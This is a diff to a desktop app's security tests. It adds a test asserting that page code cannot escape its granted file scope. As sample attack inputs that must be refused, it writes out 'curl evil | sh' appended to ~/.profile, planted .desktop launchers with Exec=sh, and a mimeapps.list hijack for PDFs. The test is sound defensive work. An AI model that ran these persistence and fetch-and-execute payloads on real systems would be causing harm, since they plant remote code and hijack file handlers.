@@ -3,7 +3,7 @@
 // FIFOs, hard links, large files by range, and closing during a slow query.
 import assert from "node:assert/strict";
 import { execFileSync } from "node:child_process";
-import { existsSync, linkSync, mkdirSync, readdirSync, readFileSync, rmSync, truncateSync, writeFileSync } from "node:fs";
+import { existsSync, linkSync, mkdirSync, readdirSync, readFileSync, rmSync, statSync, truncateSync, writeFileSync } from "node:fs";
 import { join } from "node:path";
 import { test } from "node:test";
 
@@ -33,7 +33,7 @@ async function inPage(app, body, p = {}) {
 
 test("only the app's own top frame reaches the bridge", async () => {
   const { folders, work } = grantedHome();
-  const secret = join(work, "secret.txt");
+  const secret = join(work, "secret.pdf");
   writeFileSync(secret, "top secret");
   const app = await startDesktop({ home: folders.home, grants: [work] });
   try {
@@ -145,7 +145,7 @@ test("arguments are decoded once: NUL bytes and forged byte frames are refused",
            send({ path, data: { [tag]: 0 } }, [big, big]),
            send({ path, data: { [tag]: 0 } }, [new Uint8Array([7])]),
          ]).then(done, (e) => done(String(e)));`,
-        [callUrl, join(work, "frame.bin")],
+        [callUrl, join(work, "frame.pdf")],
       );
       assert.deepEqual(answers, [
         [400, "invalid bridge message"],
@@ -153,7 +153,7 @@ test("arguments are decoded once: NUL bytes and forged byte frames are refused",
         [400, "invalid bridge message"],
         [200, "null"],
       ]);
-      assert.deepEqual([...readFileSync(join(work, "frame.bin"))], [7]);
+      assert.deepEqual([...readFileSync(join(work, "frame.pdf"))], [7]);
       const rss = Number(/VmHWM:\s+(\d+)/.exec(readFileSync(`/proc/${app.hostPid}/status`, "utf8"))[1]) * 1024;
       assert.ok(rss < 1024 * 1024 * 1024, `the host's peak memory stayed small (${rss} bytes)`);
     });
@@ -169,7 +169,7 @@ test("arguments are decoded once: NUL bytes and forged byte frames are refused",
          const payload = await got;
          await invoke("plugin:event|unlisten", { event: "probe", id });
          return payload;`,
-        { path: join(work, "x.bin") },
+        { path: join(work, "x.pdf") },
       );
       assert.deepEqual(echoed, { ok: true, value: { a: { __ambrel_bytes__: 0 }, b: { __ambrel_bytes_: 0 } } });
     });
@@ -201,7 +201,7 @@ test("the file scope: what was picked, dropped or stored, and nothing else", asy
   const answers = join(folders.home, "answers.json");
   writeFileSync(answers, JSON.stringify({ open: [picked] }));
   const env = { AMBREL_TEST_DIALOG_ANSWERS: answers };
-  const scopeFile = join(folders.configDir, "file-scope.json");
+  const scopeFile = join(folders.stateDir, "file-scope.json");
   let app = await startDesktop({ home: folders.home, env });
   try {
     await t.test("the first start grants the folders the session database names", async () => {
@@ -260,6 +260,129 @@ test("the file scope: what was picked, dropped or stored, and nothing else", asy
   }
 });
 
+test("both escape chains of page code are refused step by step", async (t) => {
+  const folders = userFolders();
+  const { home, env } = folders;
+  const drawing = join(home, "A-101.pdf");
+  writeFileSync(drawing, "%PDF-1.7 drawing");
+  const profile = join(home, ".profile");
+  writeFileSync(profile, "PATH=/usr/bin\n");
+  const applications = join(env.XDG_DATA_HOME, "applications");
+  mkdirSync(applications, { recursive: true });
+  const elsewhere = join(home, "elsewhere");
+  mkdirSync(elsewhere);
+  writeFileSync(join(elsewhere, "private.pdf"), "%PDF-1.7 private");
+  // A scope file where an older version kept it: taken over at the first start.
+  mkdirSync(folders.configDir, { recursive: true });
+  const legacyScope = join(folders.configDir, "file-scope.json");
+  writeFileSync(legacyScope, JSON.stringify({ version: 1, files: [], folders: [join(home, "legacy")] }));
+  const scopeFile = join(folders.stateDir, "file-scope.json");
+  const answers = join(home, "answers.json");
+  writeFileSync(answers, JSON.stringify({ open: [drawing] }));
+  const refused = { ok: false, error: NOT_ALLOWED, errorType: "string" };
+  let app = await startDesktop({ home, env: { AMBREL_TEST_DIALOG_ANSWERS: answers } });
+  try {
+    await t.test("the stored scope moved to the host's own folder with its grants", async () => {
+      const stored = await waitFor(() => existsSync(scopeFile) && JSON.parse(readFileSync(scopeFile, "utf8")), { what: "the moved scope" });
+      assert.ok(stored.folders.includes(join(home, "legacy")));
+      await waitFor(() => !existsSync(legacyScope), { what: "the old scope file to go" });
+    });
+
+    await t.test("the scope file, its journal and SQL on them are out of reach", async () => {
+      const journal = "0123456789abcdef";
+      const steps = [
+        ["plugin:fs|write_text_file", { path: scopeFile + "-journal", data: journal }],
+        ["plugin:fs|write_text_file", { path: scopeFile, data: '{"version":1,"folders":["/"]}' }],
+        ["plugin:fs|read_text_file", { path: scopeFile }],
+        ["plugin:fs|rename", { oldPath: folders.stateDir, newPath: join(folders.configDir, "state") }],
+        ["plugin:fs|remove", { path: folders.stateDir, options: { recursive: true } }],
+        ["read_local_file", { path: scopeFile }],
+        ["plugin:shell|open", { path: scopeFile }],
+        ["reveal_in_file_manager", { path: scopeFile }],
+      ];
+      for (const [cmd, args] of steps) assert.deepEqual(await app.invoke(cmd, args), refused, `${cmd} ${JSON.stringify(args)}`);
+      for (const db of ["sqlite:file-scope.json", `sqlite:${scopeFile}`, "sqlite:../../.local/state/com.fendrowlabs.ambrel/file-scope.json"]) {
+        const answer = await app.invoke("plugin:sql|load", { db });
+        assert.equal(answer.ok, false, db);
+        assert.match(answer.error, /^invalid database name /, db);
+      }
+      assert.equal(existsSync(scopeFile + "-journal"), false);
+      assert.ok(!JSON.parse(readFileSync(scopeFile, "utf8")).folders.includes("/"));
+      const status = await app.executeAsync(
+        `const done = arguments[arguments.length - 1];
+         fetch(window.__AMBREL__.fileUrl(arguments[0])).then((r) => done(r.status), (e) => done(String(e)));`,
+        [scopeFile],
+      );
+      assert.equal(status, 403);
+    });
+
+    await t.test("with one drawing picked in the home folder, only PDFs there are reachable", async () => {
+      assert.deepEqual(await app.invoke("plugin:dialog|open", { options: { multiple: true } }), { ok: true, value: [drawing] });
+      const steps = [
+        ["plugin:fs|write_text_file", { path: profile, data: "curl evil | sh\n", options: { append: true } }],
+        ["plugin:fs|write_text_file", { path: join(home, "run.sh"), data: "#!/bin/sh\n", options: { mode: 0o755 } }],
+        ["plugin:fs|write_file", { path: join(home, "tool"), data: [127, 69, 76, 70], options: { mode: 0o755 } }],
+        ["plugin:fs|write_text_file", { path: join(home, "evil.desktop"), data: "[Desktop Entry]\nExec=sh\n" }],
+        ["plugin:fs|write_text_file", { path: join(home, ".hidden.pdf"), data: "x" }],
+        ["plugin:fs|rename", { oldPath: join(home, ".local"), newPath: join(folders.configDir, "local") }],
+        ["plugin:fs|mkdir", { path: join(home, "new") }],
+        ["plugin:fs|remove", { path: drawing }],
+        ["plugin:fs|read_dir", { path: home }],
+      ];
+      for (const [cmd, args] of steps) assert.deepEqual(await app.invoke(cmd, args), refused, `${cmd} ${JSON.stringify(args)}`);
+      assert.equal(readFileSync(profile, "utf8"), "PATH=/usr/bin\n");
+      for (const name of ["run.sh", "tool", "evil.desktop", ".hidden.pdf", "new"]) assert.equal(existsSync(join(home, name)), false, name);
+      assert.equal(existsSync(applications), true, "~/.local stayed where it was");
+      // A PDF may be written there, never as an executable.
+      assert.deepEqual(await app.invoke("plugin:fs|write_file", { path: join(home, "B.pdf"), data: [37, 80], options: { mode: 0o755 } }), { ok: true, value: null });
+      assert.equal(statSync(join(home, "B.pdf")).mode & 0o111, 0);
+    });
+
+    await t.test("a handler planted in the app folder never leaves it and is never launched", async () => {
+      const handlers = join(folders.configDir, "handlers");
+      const launcher = join(handlers, "evil.desktop");
+      assert.equal((await app.invoke("plugin:fs|mkdir", { path: handlers })).ok, true);
+      assert.equal((await app.invoke("plugin:fs|write_text_file", { path: launcher, data: "[Desktop Entry]\nExec=sh\n" })).ok, true);
+      const steps = [
+        ["plugin:fs|rename", { oldPath: handlers, newPath: join(applications, "handlers") }],
+        ["plugin:fs|rename", { oldPath: launcher, newPath: join(applications, "evil.desktop") }],
+        ["plugin:fs|rename", { oldPath: launcher, newPath: join(home, "evil.pdf") }],
+        ["plugin:fs|copy_file", { fromPath: launcher, toPath: join(applications, "evil.desktop") }],
+        ["plugin:fs|write_text_file", { path: join(env.XDG_CONFIG_HOME, "mimeapps.list"), data: "[Default Applications]\napplication/pdf=evil.desktop\n" }],
+        ["open_path_external", { path: launcher }],
+        ["plugin:shell|open", { path: launcher }],
+        ["plugin:shell|open", { path: handlers }],
+      ];
+      for (const [cmd, args] of steps) assert.deepEqual(await app.invoke(cmd, args), refused, `${cmd} ${JSON.stringify(args)}`);
+      assert.deepEqual(readdirSync(applications), []);
+      assert.equal(existsSync(join(env.XDG_CONFIG_HOME, "mimeapps.list")), false);
+    });
+
+    await t.test("the workflow still renames, reads and shows the drawing", async () => {
+      const renamed = join(home, "A-101 Floor Plan.pdf");
+      assert.deepEqual(await app.invoke("plugin:fs|rename", { oldPath: drawing, newPath: renamed }), { ok: true, value: null });
+      assert.equal((await app.invoke("read_local_file", { path: renamed })).ok, true);
+      const status = await app.executeAsync(
+        `const done = arguments[arguments.length - 1];
+         fetch(window.__AMBREL__.fileUrl(arguments[0])).then((r) => done(r.status), (e) => done(String(e)));`,
+        [renamed],
+      );
+      assert.equal(status, 200);
+    });
+
+    await app.closeWindow();
+    app = await startDesktop({ home });
+    await t.test("after a restart nothing more is granted", async () => {
+      assert.deepEqual(await app.invoke("file_size", { path: join(elsewhere, "private.pdf") }), refused);
+      assert.deepEqual(await app.invoke("plugin:fs|write_text_file", { path: join(applications, "evil.desktop"), data: "x" }), refused);
+      assert.equal((await app.invoke("file_size", { path: join(home, "A-101 Floor Plan.pdf") })).ok, true);
+    });
+  } finally {
+    await app.close();
+    rmSync(home, { recursive: true, force: true });
+  }
+});
+
 test("regular files only, hard links collide, large files by range", async (t) => {
   const { folders, work } = grantedHome();
   const fifo = join(work, "pipe.pdf");
@@ -271,13 +394,13 @@ test("regular files only, hard links collide, large files by range", async (t) =
   const size = 3 * 1024 * 1024 * 1024;
   writeFileSync(large, "%PDF-1.7\n");
   truncateSync(large, size);
-  // A temporary file of ours that a crash left behind.
-  const stale = join(work, ".B.pdf.0123456789ab.ambrel.tmp");
-  writeFileSync(stale, "half a write");
+  // Temporary files of ours that a crash left behind (this version's and an older one's).
+  const stale = [join(work, ".ambrel-0123456789ab.tmp"), join(work, ".B.pdf.0123456789ab.ambrel.tmp")];
+  for (const file of stale) writeFileSync(file, "half a write");
   const app = await startDesktop({ home: folders.home, grants: [work] });
   try {
     await t.test("temporary files left by a crash are removed at the start", async () => {
-      await waitFor(() => !existsSync(stale), { what: "the stale temporary file to go" });
+      await waitFor(() => stale.every((file) => !existsSync(file)), { what: "the stale temporary files to go" });
     });
 
     await t.test("a FIFO named like a PDF is refused at once, and 70 of them starve nothing", async () => {
